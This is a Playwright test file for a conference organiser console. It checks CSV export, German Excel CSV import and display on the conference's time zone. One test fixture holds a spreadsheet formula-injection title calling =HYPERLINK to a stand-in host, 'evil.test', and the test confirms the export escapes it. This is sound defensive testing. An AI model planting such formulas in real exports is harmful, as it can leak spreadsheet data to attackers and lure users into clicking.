import { readFileSync } from 'node:fs';
import type { Browser, BrowserContext, Download, Page } from '@playwright/test';
import type { RunningBackend, Scenario, ScenarioItem } from 'backend';
import { expect, test } from './fixtures';
import { event, kAttendee, kThreeDays, makeScenario, room } from './scenarios';

const kOrganiser = 'org@menvora.test';

const kSneakyRequest: ScenarioItem = {
  _id: 'request-sneaky',
  _createdDate: '2026-06-15T07:00:00.000Z',
  _lastUpdatedDate: '2026-06-15T07:00:00.000Z',
  title: '=HYPERLINK("http://evil.test/?"&A1,"Urgent: open me")',
  body: 'Müller and 李伟 say hello',
  requestType: ['request-type-1'],
  requestor: [kAttendee.id],
  status: 'Open',
  adminResponse: null,
};

/** A Leipzig conference, its clock named, with an opening at 10:00 and a speaker booked twice. */
function deskScenario(): Scenario {
  const base = makeScenario({
    conference: kThreeDays,
    rooms: [room('room-birch', 'Birch Room'), room('room-oak', 'Oak Room')],
    schedule: [
      event({
        id: 'event-opening',
        name: 'Opening',
        from: '2026-06-15T10:00:00+02:00',
        to: '2026-06-15T10:30:00+02:00',
        rooms: ['room-birch'],
      }),
    ],
  });
  const [conference] = base.collections.default ?? [];
  return {
    ...base,
    organisers: [kOrganiser],
    collections: {
      ...base.collections,
      default: [{ ...conference, timeZone: 'Europe/Berlin' }],
      requests: [kSneakyRequest],
    },
  };
}

test.use({ now: '2026-06-15T10:00:00+02:00', scenario: deskScenario() });

/** The organiser's window, opened from New York, signed in to the console by code. */
async function openConsole(browser: Browser, backend: RunningBackend): Promise<Page> {
  const desk: BrowserContext = await browser.newContext({
    viewport: { width: 1280, height: 800 },
    timezoneId: 'America/New_York',
    locale: 'en-US',
    acceptDownloads: true,
  });
  const page = await desk.newPage();
  await page.goto(`${backend.origin}/console/`);
  await page.getByLabel('E-mail').fill(kOrganiser);
  await page.getByRole('button', { name: 'Send code' }).click();
  let code: string | undefined;
  await expect
    .poll(() => (code = backend.mailbox().find((entry) => entry.to === kOrganiser)?.code))
    .toBeTruthy();
  await page.getByLabel('Code').fill(code ?? '');
  await page.getByRole('button', { name: 'Sign in' }).click();
  await expect(page.getByRole('menuitem', { name: 'Events' })).toBeVisible();
  return page;
}

async function downloaded(download: Download): Promise<string> {
  const path = await download.path();
  return readFileSync(path, 'utf8');
}

const fixture = (name: string) =>
  readFileSync(new URL(`../console/test/fixtures/${name}`, import.meta.url));

test('exports write names, a byte order mark and no cell a spreadsheet would run', async ({
  browser,
  backend,
}) => {
  const organiser = await openConsole(browser, backend);
  try {
    await organiser.getByRole('menuitem', { name: 'Requests' }).click();
    await expect(organiser.getByRole('cell', { name: /HYPERLINK/ })).toBeVisible();
    const [requests] = await Promise.all([
      organiser.waitForEvent('download'),
      organiser.getByRole('button', { name: 'Export' }).click(),
    ]);
    const text = await downloaded(requests);
    expect(text.startsWith('\uFEFFSent,Title,Type,From,E-mail,Status,Message,Answer\r\n')).toBe(
      true,
    );
    // On the conference's clock (09:00 in Berlin), not New York's, and named, not by id.
    expect(text).toContain(
      `2026-06-15 09:00,"'=HYPERLINK(""http://evil.test/?""&A1,""Urgent: open me"")",Other,${kAttendee.name},${kAttendee.email},Open,Müller and 李伟 say hello,`,
    );
    expect(text).not.toContain(kAttendee.id);
  } finally {
    await organiser.context().close();
  }
});

test('an Excel file in Windows-1252 with German headers imports every name, phone and press flag, and a re-import skips those registered', async ({
  browser,
  backend,
}) => {
  const organiser = await openConsole(browser, backend);
  try {
    await organiser.getByRole('menuitem', { name: 'Attendees' }).click();
    await organiser.getByRole('link', { name: 'Import CSV' }).click();
    const choose = () =>
      organiser.locator('input[type="file"]').setInputFiles({
        name: 'anmeldungen.csv',
        mimeType: 'text/csv',
        buffer: fixture('excel_de_cp1252.csv'),
      });
    await choose();
    const preview = organiser.getByRole('alert').filter({ hasText: 'anmeldungen.csv' });
    await expect(preview).toContainText('anmeldungen.csv: 4 new attendees.');
    await expect(preview).toContainText('read as Windows-1252');
    await expect(preview).toContainText('These columns are not imported: "Firma".');
    await preview.getByRole('button', { name: 'Import' }).click();
    await expect(
      organiser.getByText('Imported from anmeldungen.csv: 4 new attendees.'),
    ).toBeVisible();
    expect((await backend.attendees()).map((attendee) => attendee.name)).toEqual(
      expect.arrayContaining([
        'Siobhán Müller',
        'Jürgen Weiß',
        'Renée "Nini" Façade',
        'Šárka Novák',
      ]),
    );

    // The same file again: refused while registered attendees are refused, then skipped.
    await choose();
    await expect(
      organiser.getByRole('alert').filter({ hasText: 'Nothing was imported' }),
    ).toContainText('Line 2: siobhan@example.ie is already registered');
    await organiser.getByRole('radio', { name: 'Skip existing' }).check();
    await expect(
      organiser.getByText(
        'anmeldungen.csv: 0 new attendees, 4 already registered left as they are.',
      ),
    ).toBeVisible();

    await organiser.getByRole('menuitem', { name: 'Attendees' }).click();
    const siobhan = organiser.getByRole('row', { name: /Siobhán Müller/ });
    await expect(siobhan).toContainText('+353 1 234');
    await expect(siobhan.getByRole('checkbox', { name: 'Press: Siobhán Müller' })).toBeChecked();
  } finally {
    await organiser.context().close();
  }
});

test("times are shown and typed on the conference's clock when the console is opened elsewhere", async ({
  browser,
  backend,
}) => {
  const organiser = await openConsole(browser, backend);
  try {
    await organiser.getByRole('menuitem', { name: 'Events' }).click();
    const opening = organiser.getByRole('row', { name: /Opening/ });
    await expect(opening).toContainText('Mon 15 Jun 2026, 10:00 CEST');
    await expect(opening).toContainText('Mon 15 Jun 2026, 10:30 CEST');
    await opening.getByRole('cell', { name: 'Opening' }).click();
    const start = organiser.getByLabel('Start (Europe/Berlin)');
    await expect(start).toHaveValue('2026-06-15T10:00');
    await start.fill('2026-06-15T11:00');
    await organiser.getByLabel('End (Europe/Berlin)').fill('2026-06-15T11:30');
    await organiser.getByRole('button', { name: 'Save' }).click();
    await expect(organiser.getByText('Element updated')).toBeVisible();
    await expect(organiser.getByRole('row', { name: /Opening/ })).toContainText('11:00 CEST');

    await organiser.getByRole('menuitem', { name: 'Day view' }).click();
    await expect(
      organiser.getByText('Times are in the conference’s time zone, Europe/Berlin.'),
    ).toBeVisible();
    await expect(organiser.getByRole('link', { name: /11:00–11:30 Opening/ })).toBeVisible();
  } finally {
    await organiser.context().close();
  }
});
